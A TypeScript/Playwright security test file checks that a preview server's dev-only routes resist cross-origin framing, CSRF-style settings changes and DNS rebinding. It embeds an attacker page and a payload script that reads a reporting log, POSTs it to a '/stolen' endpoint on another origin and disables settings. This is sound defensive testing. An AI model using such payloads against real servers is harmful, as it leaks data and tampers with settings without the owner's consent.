import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { after, before, test } from 'node:test';

import type { Browser, Page } from 'playwright-core';

import { generatedReportingServer } from '../tools/reportingServer/generatedReportingServer';
import { startPreviewServer } from '../tools/previewServer/previewServer';
import { launchChromium } from './chromium';
import { eventually } from './eventually';

// Pages of other origins try to frame and drive the preview's dev-only routes and settings:
// one of another site (127.0.0.2), one of another port of the preview's own host (same site).

/** What the other origins' servers were asked for: the payload would be fetched by /__remote. */
const asked: string[] = [];
const others: { origin: string; server: Server }[] = [];
let preview: { url: string; close(): Promise<void> };
let previewOrigin: string;
let browser: Browser;

/** The page of another origin: it frames the preview's routes and links to them. */
function attackPage(origin: string): string {
  const payload = `${origin}/payload.html`;
  const targets = {
    remote: `${previewOrigin}/__remote?url=${encodeURIComponent(payload)}`,
    workbench: `${previewOrigin}/workbench/index.html?isEnabled=false&interstitialDelay=4242`,
    app: `${previewOrigin}/?isEnabled=false&interstitialDelay=4242`,
    log: `${previewOrigin}/__reporting/log`,
  };
  const links = Object.entries(targets)
    .map(([name, href]) => `<a id="${name}" href="${href.replaceAll('&', '&amp;')}">${name}</a>`)
    .join(' ');
  return `<!doctype html><title>Another origin</title><body>${links}<script>
    const targets = ${JSON.stringify(targets)};
    window.framesLoaded = Promise.all(Object.entries(targets).map(([name, src]) =>
      new Promise((loaded) => {
        const frame = document.createElement('iframe');
        frame.name = name;
        frame.onload = loaded;
        frame.src = src;
        document.body.append(frame);
      })));
  </script></body>`;
}

/** What the page of another origin would run on the preview's origin: it steals and sets. */
const payloadPage = `<!doctype html><script>
  fetch('/__reporting/log').then((answer) => answer.text()).then((text) =>
    fetch(new URL('/stolen', document.baseURI), { method: 'POST', mode: 'no-cors', body: text }));
  fetch('/__reporting/settings', { method: 'PUT', body: '{"isEnabled":false}' });
</script>`;

async function startOther(host: string) {
  const server = createServer((request, response) => {
    asked.push(request.url ?? '');
    const page = request.url === '/' ? attackPage(origin) : payloadPage;
    response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page);
  });
  await new Promise<void>((listening) => server.listen(0, host, listening));
  const origin = `http://${host}:${(server.address() as AddressInfo).port}`;
  others.push({ origin, server });
}

before(async () => {
  const otherHosts = ['127.0.0.2', '127.0.0.1'];
  // The preview's origin is known before the pages are served: they are made per request.
  preview = await startPreviewServer({
    root: join(import.meta.dirname, '..', 'dist', 'preview-sample'),
    port: 0,
    reporting: { reportingServer: await generatedReportingServer(), log: () => {} },
    // Fetchable through /__remote, so only the request guard keeps the payload away.
    remotePageHosts: await Promise.all(
      otherHosts.map(async (host) => {
        await startOther(host);
        return new URL(others.at(-1)?.origin ?? '').host;
      }),
    ),
  });
  previewOrigin = new URL(preview.url).origin;
  browser = await launchChromium(['--host-resolver-rules=MAP rebound.test 127.0.0.1']);
});

after(async () => {
  await browser?.close();
  await preview?.close();
  for (const { server } of others) server.close();
});

const settings = async () => (await fetch(`${preview.url}__reporting/settings`)).json();

/** The origin of the document a frame shows: a refused frame shows the browser's error page. */
function frameOrigin(page: Page, name: string): string {
  const frame = page.frame({ name });
  assert.ok(frame, `a frame ${name}`);
  return new URL(frame.url()).origin;
}

test('a page of another origin can neither frame nor drive the dev-only routes and settings', async () => {
  for (const { origin } of others) {
    const page = await browser.newPage();
    await page.goto(`${origin}/`);
    await page.evaluate('window.framesLoaded');
    for (const name of ['remote', 'workbench', 'app', 'log']) {
      assert.notEqual(frameOrigin(page, name), previewOrigin, `${origin} frames ${name}`);
    }
    // Opened from its page, each refuses as well.
    for (const [name, text] of [
      ['remote', 'Refused'],
      ['log', 'Refused'],
      ['workbench', 'A page of another site opened this address'],
      ['app', 'A page of another site opened this address'],
    ] as const) {
      await page.goto(`${origin}/`);
      await page.locator(`#${name}`).click();
      await page.waitForURL((url) => url.origin === previewOrigin);
      assert.match(await page.locator('body').innerText(), new RegExp(text), `${origin}: ${name}`);
    }
    await page.close();
  }
  assert.deepEqual(
    asked.filter((path) => path === '/payload.html' || path === '/stolen'),
    [],
    'the payload was never fetched',
  );
  assert.deepEqual(await settings(), { isEnabled: true });
});

test('a name of another site that resolves to loopback gets nothing', async () => {
  const page = await browser.newPage();
  const port = new URL(preview.url).port;
  for (const path of ['/', '/__reporting/log', '/workbench/index.html']) {
    const answer = await page.goto(`http://rebound.test:${port}${path}`);
    assert.equal(answer?.status(), 403, path);
  }
  await page.close();
});

test('the address a page of another site opened opens when the user follows the link', async () => {
  const page = await browser.newPage({ viewport: { width: 1400, height: 1000 } });
  await page.goto(`${others[0]?.origin}/`);
  await page.locator('#workbench').click();
  await page.getByRole('link').click();
  // The workbench hands the address's settings to its own run of the app, not to the server.
  await eventually(async () => {
    const app = (await page.locator('iframe#app').getAttribute('src')) ?? '';
    return app.includes('isEnabled=false') && app.includes('interstitialDelay=4242');
  }, 'the settings of the address, in the address of the app the workbench runs');
  assert.deepEqual(await settings(), { isEnabled: true });
  await page.close();
});
